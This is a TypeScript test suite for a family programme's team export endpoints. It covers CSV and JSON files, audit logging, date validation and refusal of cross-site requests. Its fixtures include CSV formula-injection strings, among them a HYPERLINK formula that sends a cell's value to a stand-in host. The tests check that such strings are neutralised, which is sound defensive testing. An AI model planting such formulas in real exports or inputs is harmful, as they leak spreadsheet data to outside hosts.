import assert from 'node:assert/strict';
import { after, before, describe, test } from 'node:test';
import { parse } from 'csv-parse/sync';
import { sql } from 'kysely';
import { EXPORT_PAGE } from '../src/team/exports.ts';
import { rowsOf, startTestServer, type Account, type TestServer } from './helpers.ts';
import { staffAgent, type TeamAgent } from './teamHelpers.ts';

// A clock the test moves, so that dates in the files are known: 02:30 UTC is 23:30 of the day
// before in São Paulo.
let clock = Date.UTC(2026, 0, 15, 2, 30);

let server: TestServer;
let admin: TeamAgent & { account: { id: number; ulid: string } };
let family: Account & { ulid: string };
let other: Account & { ulid: string };
let questionIds: number[];
let protocolIds: number[];

const HOSTILE = [
  '=HYPERLINK("https://e.x/?q="&A1, "clique")',
  '+55 11 99999-0000',
  '-2+3',
  '@SUM(A1:A9)',
  'Ele disse "chega" e saiu',
  'café; banho; cama',
  'Primeira linha\nsegunda linha\r\nterceira',
  'Tudo bem hoje',
];

const ulidOf = async (id: number) =>
  (await rowsOf(server, sql<{ ulid: string }>`SELECT ulid FROM users WHERE id = ${id}`))[0].ulid;

/** A reply as its bytes decode, the BOM left in (fetch's text() would drop it). */
async function text(path: string, agent: TeamAgent = admin) {
  const response = await fetch(`${server.url}/api/v1/team${path}`, {
    headers: { cookie: agent.cookie, 'x-csrf-token': agent.csrfToken },
  });
  const body = new TextDecoder('utf-8', { ignoreBOM: true }).decode(await response.arrayBuffer());
  let json = null;
  try {
    json = JSON.parse(body);
  } catch {
    /* a file */
  }
  return { status: response.status, headers: response.headers, text: body, json };
}

/** A CSV body read back the way a spreadsheet would: the BOM checked, then records by `;`. */
function readCsv(body: string): string[][] {
  assert.equal(body.charCodeAt(0), 0xfeff, 'the file starts with a BOM');
  return parse(body.slice(1), { delimiter: ';', relax_column_count: false }) as string[][];
}

before(async () => {
  server = await startTestServer({ now: () => clock });
  admin = await staffAgent(server, ['admin']);
  const a = await server.register({ name: 'Família Souza' });
  const b = await server.register({ name: 'Família Lima' });
  family = { ...a, ulid: await ulidOf(a.id) };
  other = { ...b, ulid: await ulidOf(b.id) };
  questionIds = (await server.call('GET', '/quiz/questions', { token: a.token })).json.data.map(
    (q: { id: number }) => q.id,
  );
  protocolIds = (await server.call('GET', '/guidelines', { token: a.token })).json.data.map(
    (g: { id: number }) => g.id,
  );
  for (const [index, answer] of HOSTILE.entries()) {
    const reply = await server.call('POST', '/quiz/answers', {
      token: a.token,
      body: { question_id: questionIds[index % questionIds.length], answer },
    });
    assert.equal(reply.status, 201, reply.text);
  }
  for (const [index, content] of HOSTILE.slice(0, 3).entries()) {
    const reply = await server.call('POST', '/feedbacks-guidelines', {
      token: a.token,
      body: { parental_guidance_id: protocolIds[index], rating: index + 3, content },
    });
    assert.equal(reply.status, 201, reply.text);
  }
  await server.call('POST', '/usage/events', {
    token: a.token,
    body: { resource_type: 'protocol', resource_id: protocolIds[0], action: 'viewed' },
  });
  await server.call('POST', '/quiz/answers', {
    token: b.token,
    body: { question_id: questionIds[0], answer: 'Resposta de outra família' },
  });
});
after(() => server.stop());

describe('family CSV files', () => {
  test('answers come back from a CSV parser as they were written, formulas kept as text', async () => {
    const reply = await text(`/families/${family.ulid}/answers.csv`);
    assert.equal(reply.status, 200);
    assert.equal(reply.headers.get('content-type'), 'text/csv; charset=utf-8');
    assert.equal(reply.headers.get('content-disposition'), `attachment; filename="respostas-${family.ulid}.csv"`);
    const [header, ...records] = readCsv(reply.text);
    assert.deepEqual(header, [
      'Data',
      'Código da família',
      'Família',
      'E-mail',
      'Pergunta',
      'Resposta',
      'Código da resposta',
    ]);
    assert.equal(records.length, HOSTILE.length, 'only this family’s answers');
    const answers = records.map((record) => record[5]);
    assert.deepEqual(answers, [
      `'${HOSTILE[0]}`,
      `'${HOSTILE[1]}`,
      `'${HOSTILE[2]}`,
      `'${HOSTILE[3]}`,
      ...HOSTILE.slice(4),
    ]);
    for (const record of records) {
      assert.equal(record[0], '14/01/2026 23:30');
      assert.deepEqual(record.slice(1, 4), [family.ulid, 'Família Souza', family.email]);
    }
  });

  test('ratings carry the protocol, the grade as a number and the comment', async () => {
    const reply = await text(`/families/${family.ulid}/ratings.csv`);
    const [header, ...records] = readCsv(reply.text);
    assert.deepEqual(header.slice(5), ['Protocolo', 'Nota', 'Comentário']);
    assert.deepEqual(
      records.map((record) => [record[6], record[7]]),
      [
        ['3', `'${HOSTILE[0]}`],
        ['4', `'${HOSTILE[1]}`],
        ['5', `'${HOSTILE[2]}`],
      ],
    );
  });

  test('a file of several pages has each row once, even where many share one instant', async () => {
    const many = await server.register({ name: 'Família Grande' });
    const ulid = await ulidOf(many.id);
    const total = EXPORT_PAGE * 2 + 7;
    const rows = Array.from({ length: total }, (_, i) => ({
      ulid: `01MANY${String(i).padStart(20, '0')}`,
      user_id: many.id,
      question_id: questionIds[i % questionIds.length],
      answer: `resposta ${i}`,
      // Whole runs of rows on one millisecond, across the page boundaries.
      created_at: clock - 3_600_000 + Math.floor(i / 300),
      updated_at: clock,
    }));
    for (let i = 0; i < rows.length; i += 200)
      await server.ctx.store.db
        .insertInto('quiz_answers')
        .values(rows.slice(i, i + 200))
        .execute();
    const [, ...records] = readCsv((await text(`/families/${ulid}/answers.csv`)).text);
    assert.equal(records.length, total);
    assert.equal(new Set(records.map((record) => record[6])).size, total);
    const { json } = await text(`/families/${ulid}/export.json`);
    assert.equal(json.answers.length, total);
  });
});

describe('the JSON copy of a family', () => {
  test('holds everything the family created and what is kept about it, and no secret', async () => {
    const follower = await staffAgent(server, ['acompanhamento']);
    await admin.call('PUT', `/families/${family.ulid}/assignments`, { body: { staffIds: [follower.account.ulid] } });
    const note = await follower.call('POST', `/families/${family.ulid}/notes`, {
      body: { text: 'Conversamos sobre a rotina.' },
    });
    assert.equal(note.status, 201, note.text);

    const reply = await follower.call('GET', `/families/${family.ulid}/export.json`);
    assert.equal(reply.status, 200);
    assert.match(reply.headers.get('content-type')!, /^application\/json/);
    assert.match(reply.headers.get('content-disposition')!, /^attachment; filename="familia-/);
    const copy = reply.json;
    assert.deepEqual(
      [copy.account.id, copy.account.name, copy.account.email, copy.account.isActive],
      [family.ulid, 'Família Souza', family.email, true],
    );
    assert.deepEqual(
      copy.answers.map((a: { answer: string }) => a.answer),
      HOSTILE,
    );
    assert.ok(copy.answers.every((a: { question: string; questionId: string }) => a.question && a.questionId));
    assert.deepEqual(
      copy.ratings.map((r: { rating: number; content: string }) => [r.rating, r.content]),
      HOSTILE.slice(0, 3).map((content, i) => [i + 3, content]),
    );
    const own = await rowsOf(
      server,
      sql<{ n: number }>`SELECT COUNT(*) AS n FROM usage_events WHERE user_id = ${family.id}`,
    );
    assert.equal(copy.usageEvents.length, Number(own[0].n));
    assert.ok(copy.usageEvents.some((e: { resourceType: string; action: string }) => e.action === 'viewed'));
    assert.equal(copy.sessions.length, 1);
    assert.deepEqual(Object.keys(copy.sessions[0]).sort(), ['createdAt', 'expiresAt', 'refreshExpiresAt', 'rotatedAt']);
    assert.deepEqual(
      copy.teamNotes.map((n: { text: string }) => n.text),
      ['Conversamos sobre a rotina.'],
    );
    assert.equal(copy.assignedStaff.length, 1);

    // Nothing that signs anyone in, nor another family's data.
    const stored = (
      await rowsOf(
        server,
        sql<{
          password_hash: string;
          token_hash: string;
        }>`SELECT u.password_hash, s.token_hash FROM users u JOIN sessions s ON s.user_id = u.id WHERE u.id = ${family.id}`,
      )
    )[0];
    for (const secret of [stored.password_hash, stored.token_hash, family.token, family.refreshToken, family.password])
      assert.ok(!reply.text.includes(secret));
    assert.ok(!reply.text.includes('Resposta de outra família'));
    assert.ok(!reply.text.includes(other.email));
  });

  test('a follower reaches only the families assigned to them', async () => {
    const stranger = await staffAgent(server, ['acompanhamento']);
    for (const path of ['export.json', 'answers.csv', 'ratings.csv']) {
      const reply = await stranger.call('GET', `/families/${other.ulid}/${path}`);
      assert.equal(reply.status, 404, path);
      assert.equal(reply.json.message, 'Família não encontrada.');
    }
  });
});

describe('programme-wide files', () => {
  test('answers of a period, its days taken in the programme’s time zone', async () => {
    // 03:00 UTC on the 15th is midnight in São Paulo: the first minute of that day.
    await server.ctx.store.db
      .insertInto('quiz_answers')
      .values({
        ulid: '01MIDNIGHT0000000000000000',
        user_id: other.id,
        question_id: questionIds[0],
        answer: 'À meia-noite',
        created_at: Date.UTC(2026, 0, 15, 3, 0),
        updated_at: Date.UTC(2026, 0, 15, 3, 0),
      })
      .execute();
    const answersOn = async (query: string) => {
      const reply = await text(`/exports/answers.csv${query}`);
      assert.equal(reply.status, 200, reply.text);
      return readCsv(reply.text)
        .slice(1)
        .map((record) => record[5]);
    };
    const on14 = await answersOn('?from=2026-01-14&to=2026-01-14');
    assert.ok(on14.includes('Tudo bem hoje'));
    assert.ok(on14.includes('Resposta de outra família'));
    assert.ok(!on14.includes('À meia-noite'));
    assert.deepEqual(await answersOn('?from=2026-01-15&to=2026-01-15'), ['À meia-noite']);
    assert.deepEqual(await answersOn('?from=2025-01-01&to=2025-12-31'), []);
    assert.match(
      (await text('/exports/answers.csv?from=2026-01-15&to=2026-01-15')).headers.get('content-disposition')!,
      /respostas-de-2026-01-15-ate-2026-01-15\.csv/,
    );
    const ratings = readCsv((await text('/exports/ratings.csv?from=2026-01-14&to=2026-01-14')).text);
    assert.equal(ratings.length, 1 + 3);
  });

  test('dates that are not days, or a period that ends before it starts, are refused', async () => {
    for (const query of ['?from=2026-02-30', '?to=15/01/2026', '?from=2026-1-5', '?from=2026-01-10&to=2026-01-09']) {
      const reply = await text(`/exports/answers.csv${query}`);
      assert.equal(reply.status, 422, query);
      assert.match(reply.json.message, /AAAA-MM-DD|data final/, query);
    }
  });

  test('a day outside 2000–2100 is refused on its field, in the exports and the audit list alike', async () => {
    const paths = ['/exports/answers.csv', '/exports/ratings.csv', '/audit', '/audit.csv'];
    const days: [string, 'from' | 'to'][] = [
      ['to=9999-12-31', 'to'],
      ['from=0001-01-01', 'from'],
      ['from=1999-12-31', 'from'],
      ['to=2101-01-01', 'to'],
    ];
    for (const path of paths) {
      for (const [query, field] of days) {
        const reply = await text(`${path}?${query}`);
        assert.equal(reply.status, 422, `${path}?${query}: ${reply.text}`);
        assert.deepEqual(reply.json.errors, { [field]: ['Use datas de 2000 a 2100.'] });
      }
      assert.equal((await text(`${path}?from=2000-01-01&to=2100-12-31`)).status, 200, path);
    }
  });

  test('only an admin takes them', async () => {
    const follower = await staffAgent(server, ['acompanhamento', 'conteudo']);
    assert.equal((await follower.call('GET', '/exports/answers.csv')).status, 403);
  });
});

describe('audit log', () => {
  test('every export is recorded before its file goes out', async () => {
    const since = clock;
    clock += 60_000;
    await text(`/families/${family.ulid}/answers.csv`);
    await text(`/families/${family.ulid}/ratings.csv`);
    await text(`/families/${family.ulid}/export.json`);
    await text('/exports/answers.csv?from=2026-01-01');
    await text('/exports/ratings.csv');
    await text('/audit.csv?kind=export.answers');
    const rows = await rowsOf(
      server,
      sql<{
        kind: string;
        target: string | null;
        staff_id: number;
      }>`SELECT kind, target, staff_id FROM audit_log WHERE at > ${since} ORDER BY id`,
    );
    assert.deepEqual(
      rows.map((row) => [row.kind, row.target, row.staff_id]),
      [
        ['export.family.answers', family.ulid, admin.account.id],
        ['export.family.ratings', family.ulid, admin.account.id],
        ['export.family.json', family.ulid, admin.account.id],
        ['export.answers', null, admin.account.id],
        ['export.ratings', null, admin.account.id],
        ['export.audit', null, admin.account.id],
      ],
    );
  });

  test('the list filters by staff member, kind and days, newest first, a page at a time', async () => {
    // Days later: the sessions of the morning have lapsed, so both sign in again.
    clock = Date.UTC(2026, 1, 10, 15, 0);
    admin = await staffAgent(server, ['admin']);
    const editor = await staffAgent(server, ['conteudo']);
    for (const question of ['Primeira', 'Segunda', 'Terceira'])
      await editor.call('POST', '/questions', { body: { question } });

    const mine = await admin.call('GET', `/audit?staffId=${editor.account.ulid}&kind=question.create`);
    assert.equal(mine.status, 200);
    assert.equal(mine.json.total, 3);
    assert.deepEqual(
      mine.json.items.map((e: { details: { question: string } }) => e.details.question),
      ['Terceira', 'Segunda', 'Primeira'],
    );
    const entry = mine.json.items[0];
    assert.deepEqual(entry.staff, { id: editor.account.ulid, name: entry.staff.name });
    assert.equal(entry.ip, '127.0.0.1');
    assert.equal(entry.targetName, 'Terceira');
    const aboutFamily = await admin.call('GET', `/audit?familyId=${family.ulid}`);
    assert.ok(aboutFamily.json.total > 0);
    assert.ok(
      aboutFamily.json.items.every(
        (e: { target: string; targetName: string }) => e.target === family.ulid && e.targetName === 'Família Souza',
      ),
    );
    assert.equal((await admin.call('GET', '/audit?familyId=01NINGUEM')).json.total, 0);

    const paged = await admin.call(
      'GET',
      `/audit?staffId=${editor.account.ulid}&kind=question.create&page=2&pageSize=2`,
    );
    assert.deepEqual([paged.json.total, paged.json.page, paged.json.pageSize, paged.json.items.length], [3, 2, 2, 1]);
    const onDay = await admin.call('GET', '/audit?from=2026-02-10&to=2026-02-10&kind=question.create');
    assert.equal(onDay.json.total, 3);
    const before = await admin.call('GET', '/audit?to=2026-02-09&kind=question.create');
    assert.equal(before.json.total, 0);
    const nobody = await admin.call('GET', '/audit?staffId=01HZZZZZZZZZZZZZZZZZZZZZZZ');
    assert.equal(nobody.json.total, 0);
    for (const query of ['?page=0', '?pageSize=500', '?page=x', '?from=ontem'])
      assert.equal((await admin.call('GET', `/audit${query}`)).status, 422, query);
  });

  test('its CSV holds the filtered rows, oldest first, without the family’s texts', async () => {
    const reply = await text('/audit.csv?kind=question.create');
    const [header, ...records] = readCsv(reply.text);
    assert.deepEqual(header, [
      'Data',
      'Pessoa da equipe',
      'E-mail digitado',
      'Evento',
      'Alvo',
      'Código do alvo',
      'Detalhes',
      'Endereço',
    ]);
    assert.ok(records.length >= 3);
    // The screen's words, not the log's codes and JSON.
    assert.ok(records.every((record) => record[3] === 'Criou uma pergunta'));
    const last = records[records.length - 1];
    assert.deepEqual([last[4], last[6]], ['Terceira', 'Pergunta: Terceira']);
    assert.ok(records.slice(-3).every((record) => record[0] === '10/02/2026 12:00'));
    const everything = (await text('/audit.csv')).text;
    for (const answer of HOSTILE) assert.ok(!everything.includes(answer.slice(0, 12)), answer);
  });
});

describe('exports from another page', () => {
  const exportRows = async () =>
    Number(
      (await rowsOf(server, sql<{ n: number }>`SELECT COUNT(*) AS n FROM audit_log WHERE kind LIKE 'export.%'`))[0].n,
    );
  const get = (path: string, headers: Record<string, string>) =>
    fetch(`${server.url}/api/v1/team${path}`, { headers: { cookie: admin.cookie, ...headers } });

  test('a request from another site, or one without the CSRF header as a picture sends it, gets nothing and writes no row', async () => {
    const paths = [`/families/${family.ulid}/export.json`, `/families/${family.ulid}/answers.csv`, '/audit.csv'];
    const token = { 'x-csrf-token': admin.csrfToken };
    for (const path of paths) {
      const before = await exportRows();
      for (const headers of [
        { ...token, 'sec-fetch-site': 'cross-site' },
        // Another port of the same host is "same-site": the page that fetched the export there.
        { ...token, 'sec-fetch-site': 'same-site' },
        { 'sec-fetch-site': 'same-origin' },
      ]) {
        const reply = await get(path, headers);
        assert.equal(reply.status, 403, `${path} ${JSON.stringify(headers)}`);
        assert.match((await reply.json()).message, /outro site|Recarregue a página/);
      }
      assert.equal(await exportRows(), before, path);
      for (const site of ['same-origin', 'none', undefined]) {
        const reply = await get(path, { ...token, ...(site ? { 'sec-fetch-site': site } : {}) });
        assert.equal(reply.status, 200, `${path} ${site}`);
        await reply.arrayBuffer();
      }
      assert.equal(await exportRows(), before + 3, path);
    }
  });

  test('nor does a sign-in or any other team route answer another site', async () => {
    const signIn = await server.call('POST', '/team/session', {
      body: { email: 'ninguem@example.com', password: 'qualquer-uma' },
      headers: { 'sec-fetch-site': 'cross-site' },
    });
    assert.equal(signIn.status, 403);
    assert.equal((await get('/families', { 'sec-fetch-site': 'same-site' })).status, 403);
    assert.equal((await get('/families', { 'sec-fetch-site': 'same-origin' })).status, 200);
  });
});
